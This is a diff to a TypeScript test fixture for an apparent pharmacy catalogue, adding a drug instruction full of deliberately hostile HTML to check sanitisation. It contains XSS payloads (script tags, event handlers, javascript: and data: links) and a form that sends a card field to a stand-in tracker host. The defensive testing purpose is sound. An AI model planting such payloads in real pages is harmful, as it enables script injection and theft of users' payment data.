@@ -226,7 +226,32 @@ function dosageText(product: ProductFixture): string {
   return "Внутрь, запивая водой. Дозу и длительность приема определяет врач или инструкция.";
 }
 
-/** The instruction's sections, as small, safe HTML. */
+/**
+ * The product whose instruction carries markup that a client must never run or fetch: scripts, event
+ * handlers, script links, remote pictures and frames, forms and inline styles, as a careless content
+ * editor or a compromised feed could send them. Around it the section holds ordinary text, a list, a
+ * table and an https link, which must survive.
+ */
+export const HOSTILE_INSTRUCTION_TITLE = "Ацетилсалициловая кислота, таблетки 500 мг, 10 шт.";
+
+const hostileInstruction = [
+  '<p style="position:fixed;top:0;left:0;font-size:64px">Перед применением проконсультируйтесь с врачом.</p>',
+  "<script>window.__instructionRan = true;</script>",
+  '<img src="x" onerror="window.__instructionRan = true">',
+  '<img src="https://tracker.example/pixel.gif" alt="">',
+  '<svg onload="window.__instructionRan = true"><circle r="10"></circle></svg>',
+  '<iframe src="https://tracker.example/frame"></iframe>',
+  "<style>body { display: none; }</style>",
+  '<form action="https://tracker.example/steal"><input name="card"><button>Отправить</button></form>',
+  "<h3>Дозировка по возрасту</h3>",
+  "<table><tr><th>Возраст</th><th>Разовая доза</th></tr><tr><td>Взрослые</td><td>500 мг</td></tr></table>",
+  '<ul><li onclick="window.__instructionRan = true">Не превышайте дозу.</li></ul>',
+  '<p>Подробнее — в <a href="javascript:window.__instructionRan = true">листке-вкладыше</a>, ',
+  '<a href="data:text/html,<script>alert(1)</script>">памятке</a> и на ',
+  '<a href="https://curolo.example/aspirin/" target="_top">сайте производителя</a>.</p>',
+].join("");
+
+/** The instruction's sections, as small, safe HTML (one product's as hostile HTML, see above). */
 export function descriptionsJson(product: ProductFixture): JsonValue[] {
   const substances = product.substances
     .map((row) => `<li>${html(row.title)} (${html(row.latin)})</li>`)
@@ -266,6 +291,9 @@ export function descriptionsJson(product: ProductFixture): JsonValue[] {
       section: "manufacturer",
       text: `<p>${html(product.manufacturer.title)}, ${html(product.manufacturer.country)}</p>`,
     },
+    ...(product.title === HOSTILE_INSTRUCTION_TITLE
+      ? [{ title: "Особые указания", section: "special", text: hostileInstruction }]
+      : []),
   ];
 }
 
